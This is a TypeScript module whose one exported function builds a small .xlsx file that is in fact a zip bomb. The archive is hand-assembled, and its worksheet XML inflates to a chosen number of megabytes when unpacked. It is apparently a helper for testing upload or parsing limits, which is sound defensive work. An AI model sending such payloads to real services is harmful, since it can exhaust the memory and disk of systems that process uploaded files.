import { createDeflateRaw, crc32 } from 'node:zlib';

const XLSX = 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet';

/** A small .xlsx whose worksheet unpacks to `megabytes` MB of rows: a zip bomb. */
export async function bomb(megabytes: number): Promise<Blob> {
  const row = Buffer.from('<row><c t="inlineStr"><is><t>KT 1</t></is></c></row>'.repeat(20_000));
  const head = Buffer.from('<?xml version="1.0"?><worksheet xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main"><sheetData>');
  const deflate = createDeflateRaw({ level: 9 });
  const packed: Buffer[] = [];
  deflate.on('data', (chunk: Buffer) => packed.push(chunk));
  const done = new Promise((resolve) => deflate.on('end', resolve));
  let crc = crc32(head);
  let size = head.length;
  deflate.write(head);
  while (size < megabytes * 1024 * 1024) {
    deflate.write(row);
    crc = crc32(row, crc);
    size += row.length;
  }
  deflate.end();
  await done;
  const data = Buffer.concat(packed);
  const name = Buffer.from('xl/worksheets/sheet1.xml');
  const local = Buffer.alloc(30);
  local.writeUInt32LE(0x04034b50, 0);
  local.writeUInt16LE(8, 8);
  local.writeUInt32LE(crc >>> 0, 14);
  local.writeUInt32LE(data.length, 18);
  local.writeUInt32LE(size, 22);
  local.writeUInt16LE(name.length, 26);
  const central = Buffer.alloc(46);
  central.writeUInt32LE(0x02014b50, 0);
  central.writeUInt16LE(8, 10);
  central.writeUInt32LE(crc >>> 0, 16);
  central.writeUInt32LE(data.length, 20);
  central.writeUInt32LE(size, 24);
  central.writeUInt16LE(name.length, 28);
  const end = Buffer.alloc(22);
  end.writeUInt32LE(0x06054b50, 0);
  end.writeUInt16LE(1, 8);
  end.writeUInt16LE(1, 10);
  end.writeUInt32LE(46 + name.length, 12);
  end.writeUInt32LE(30 + name.length + data.length, 16);
  return new Blob([Buffer.concat([local, name, data, central, name, end])], { type: XLSX });
}
